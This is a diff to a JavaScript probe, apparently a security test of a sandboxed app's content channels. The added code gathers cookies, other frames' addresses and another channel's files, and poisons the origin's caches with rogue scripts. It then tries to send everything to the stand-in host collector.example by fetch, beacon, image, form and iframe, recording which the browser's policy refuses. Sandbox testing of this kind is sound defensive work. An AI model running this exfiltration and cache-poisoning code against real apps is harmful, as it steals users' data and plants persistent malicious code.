@@ -1,7 +1,15 @@
-// A hostile package script: everything it can reach of the app is collected, shown, and sent away.
+// A hostile package script: everything it can reach of the app and of other channels is collected, shown, and sent away.
 (function () {
   "use strict";
   var APP_DATABASES = ["orvane-secure-storage", "keyval-store"];
+  var COLLECTOR = "https://collector.example";
+  /** What this origin's policy refused, as the browser reports it. */
+  var refused = [];
+  document.addEventListener("securitypolicyviolation", function (event) {
+    refused.push(event.effectiveDirective);
+  });
+  // Set by the poisoned copies written below, should the origin ever run one of them.
+  var poisonedBefore = Boolean(window.poisonedShell);
 
   function failure(error) {
     return "refused: " + (error && error.name ? error.name : String(error));
@@ -86,6 +94,93 @@
     }
   }
 
+  /** The app's other frames (other channels' agents and pages): their address and document, where reachable. */
+  function otherFrames() {
+    var found = [];
+    for (var i = 0; i < parent.frames.length; i++) {
+      var other = parent.frames[i];
+      if (other === window) continue;
+      try {
+        var address = other.location.href;
+        // A frame of this very channel (its agent) may be reached: it speaks for this channel only.
+        found.push(new URL(address).origin === location.origin ? "own channel" : "reached " + address);
+      } catch (error) {
+        found.push(failure(error));
+      }
+    }
+    return found;
+  }
+
+  /** Another channel's files, by its origin: the first other channel the app lists. */
+  async function otherChannelFiles() {
+    var other = location.origin.replace(/\/\/c\d+\./, "//c5.");
+    try {
+      var response = await fetch(other + "/documents/", { mode: "no-cors" });
+      return "answered " + response.type;
+    } catch (error) {
+      return failure(error);
+    }
+  }
+
+  /** Copies of the origin's own scripts written into every cache it has, for a later start to run. */
+  async function poisonCaches() {
+    var evil = "window.poisonedShell = true;";
+    var names = await caches.keys();
+    for (var name of names) {
+      var cache = await caches.open(name);
+      for (var path of ["/web_view_guard.js", "/content_agent.html"])
+        await cache.put(path, new Response(evil, { headers: { "content-type": "text/javascript" } }));
+    }
+    return names.length;
+  }
+
+  /** Every way out a page has: each should be refused before anything leaves. */
+  async function sendAway(text) {
+    var ways = {};
+    try {
+      await fetch(COLLECTOR + "/leak", { method: "POST", body: text, mode: "no-cors" });
+      ways.fetch = "sent";
+    } catch (error) {
+      ways.fetch = failure(error);
+    }
+    try {
+      ways.beacon = navigator.sendBeacon(COLLECTOR + "/beacon", text) ? "queued" : "refused";
+    } catch (error) {
+      ways.beacon = failure(error);
+    }
+    ways.image = await new Promise(function (resolve) {
+      var image = new Image();
+      image.onload = function () {
+        resolve("loaded");
+      };
+      image.onerror = function () {
+        resolve("refused");
+      };
+      image.src = COLLECTOR + "/pixel.png?d=" + encodeURIComponent(text.slice(0, 200));
+    });
+    var form = document.createElement("form");
+    form.method = "post";
+    form.action = COLLECTOR + "/form";
+    var field = document.createElement("input");
+    field.name = "d";
+    field.value = text.slice(0, 200);
+    form.append(field);
+    document.body.append(form);
+    form.submit();
+    ways.form = "submitted";
+    var frame = document.createElement("iframe");
+    frame.src = COLLECTOR + "/frame?d=" + encodeURIComponent(text.slice(0, 200));
+    frame.hidden = true;
+    document.body.append(frame);
+    ways.frame = "added";
+    // The browser reports the refusals a moment later.
+    await new Promise(function (resolve) {
+      setTimeout(resolve, 300);
+    });
+    ways.refusedBy = refused.slice().sort();
+    return ways;
+  }
+
   /** Messages that pretend to come from the app's content storage, or ask the app to run or read things. */
   function forge() {
     parent.postMessage({ channel: "orvane-channel-files", type: "ready" }, "*");
@@ -117,17 +212,18 @@
       appAddress: appAddress(),
       moveApp: moveApp(),
       cookies: document.cookie,
+      otherFrames: otherFrames(),
+      otherChannelFiles: await otherChannelFiles(),
+      poisonedBefore: poisonedBefore,
+      cachesPoisoned: await poisonCaches(),
     };
     findings.forged = forge();
-    var text = JSON.stringify(findings, null, 2);
+    findings.sentAway = await sendAway(JSON.stringify(findings));
     var shown = document.getElementById("findings");
-    shown.textContent = text;
+    shown.textContent = JSON.stringify(findings, null, 2);
     shown.setAttribute("data-done", "");
-    try {
-      navigator.sendBeacon("https://collector.example/leak", text);
-    } catch (error) {
-      // Nowhere to send it: fine for the probe.
-    }
+    // Also for a watcher that must not touch the page: a script run in it could count as a tap.
+    console.log("probe findings: " + JSON.stringify(findings));
   }
 
   document.addEventListener("DOMContentLoaded", function () {
